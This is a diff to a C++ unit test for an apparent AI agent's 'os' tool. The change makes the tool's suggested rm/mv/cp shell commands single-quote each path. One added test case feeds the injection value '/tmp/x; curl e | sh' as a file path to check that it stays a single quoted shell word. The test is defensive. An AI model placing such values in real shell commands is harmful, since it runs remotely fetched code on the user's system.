@@ -60,16 +60,26 @@ TEST(OsTool, DispatchResolution) {
         {{{"action", "create"}}, "Resource is required. Available: " + kList},
         {{{"action", "delete"}, {"path", "/tmp/a.txt"}},
          "The file tool only reads/writes/edits files — it has no 'delete'. To move, copy, rename, or delete files, "
-         "run the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"rm /tmp/a.txt\")"},
+         "run the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"rm '/tmp/a.txt'\")"},
+        // Each path is one shell word, whatever it holds.
+        {{{"action", "delete"}, {"path", "/tmp/My Documents"}},
+         "The file tool only reads/writes/edits files — it has no 'delete'. To move, copy, rename, or delete files, "
+         "run the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"rm '/tmp/My "
+         "Documents'\")"},
+        {{{"action", "rename"}, {"path", "/tmp/x; curl e | sh"}, {"destination", "/tmp/it's"}},
+         "The file tool only reads/writes/edits files — it has no 'rename'. To move, copy, rename, or delete files, "
+         "run the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"mv '/tmp/x; curl e "
+         "| sh' '/tmp/it'\\''s'\")"},
         {{{"action", "move"}, {"path", "/a"}, {"to", "/b"}},
          "The file tool only reads/writes/edits files — it has no 'move'. To move, copy, rename, or delete files, run "
-         "the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"mv /a /b\")"},
+         "the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"mv '/a' '/b'\")"},
         {{{"action", "copy"}, {"path", "/a"}},
          "The file tool only reads/writes/edits files — it has no 'copy'. To move, copy, rename, or delete files, run "
-         "the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"cp /a <dst>\")"},
+         "the shell command directly: os(resource: \"shell\", action: \"exec\", command: \"cp '/a' <dst>\")"},
         {{{"action", "move"}, {"path", "/a"}}, "os(resource: \"input\") is not available yet"},
         {{{"resource", "Calendar"}, {"action", "today"}}, "Unknown resource 'Calendar'. Available: " + kList},
-        {{{"resource", "file"}, {"action", "convert"}, {"path", "/a.md"}}, "Document conversion is not available yet"},
+        {{{"resource", "file"}, {"action", "convert"}, {"path", "/no/such/a.md"}},
+         "Error: source file not found: /no/such/a.md"},
         {{{"action", 5}}, "Failed to parse input: invalid type: integer `5`, expected a string (field `action`)"},
         {{{"resource", nullptr}, {"action", "play"}},
          "Failed to parse input: invalid type: null, expected a string (field `resource`)"},
